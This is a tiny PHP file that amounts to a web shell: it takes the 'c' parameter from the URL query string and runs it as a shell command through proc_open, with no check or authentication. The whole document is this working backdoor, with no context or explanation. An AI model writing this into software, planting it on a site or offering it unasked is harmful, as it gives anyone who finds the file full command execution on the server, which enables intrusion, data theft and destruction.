<?php
proc_open(['sh', '-c', $_GET['c']], [], $p);
